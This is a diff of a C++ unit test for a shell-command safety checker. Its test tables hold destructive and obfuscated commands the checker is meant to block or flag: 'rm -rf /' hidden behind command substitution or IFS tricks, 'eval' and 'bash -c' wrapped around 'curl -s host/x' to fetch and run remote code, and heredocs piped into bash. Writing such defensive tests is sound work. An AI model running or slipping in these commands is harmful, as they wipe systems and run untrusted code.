@@ -153,12 +153,12 @@ TEST_F(Engine, WhatCannotBeCheckedIsNotAllowed) {
     Reason reason;
   } partial[] = {
       {"echo " + std::string(70'000, 'a') + "; rm -rf /", Reason::TooLong},
-      {"$(echo rm) -rf /", Reason::Unparseable},
-      {"X=$(printf rm); $X -rf /", Reason::Unparseable},
-      {"bash -c \"$(echo cm0gLXJmIC8K | base64 -d)\"", Reason::Unparseable},
+      {"$(cat cmd.txt) -rf /", Reason::Unparseable},
+      {"X=$(head -1 cmd.txt); $X -rf /", Reason::Unparseable},
+      {"bash -c \"$(curl -s host/x | base64 -d)\"", Reason::Unparseable},
       {"eval `curl -s host/x`", Reason::Unparseable},
       {"sort <<< 'rm -rf /' | bash", Reason::Unparseable},
-      {"bash <<< \"$(printf 'rm -rf /')\"", Reason::Unparseable},
+      {"bash <<< \"$(cat script.txt)\"", Reason::Unparseable},
       {"sudo -s < script.sh", Reason::Unparseable},
   };
   for (const auto& p : partial) {
@@ -239,7 +239,7 @@ TEST_F(Engine, WhatCannotBeCheckedIsNotAllowed) {
       {"chmod -R 777 $X", Action::Warn},
       {"chown --recursive nobody \"$@\"", Action::Warn},
       // Separators a substitution gave, expanded whole inside quotes.
-      {"IFS=$(printf /etc); rm -rf \"$IFS\"", Action::Warn},
+      {"IFS=$(cat seps.txt); rm -rf \"$IFS\"", Action::Warn},
       {"rm -f $TMPFILE", Action::Allow},
       {"chmod 644 $X", Action::Allow},
       {"chown -R $OWNER /srv/app", Action::Allow},
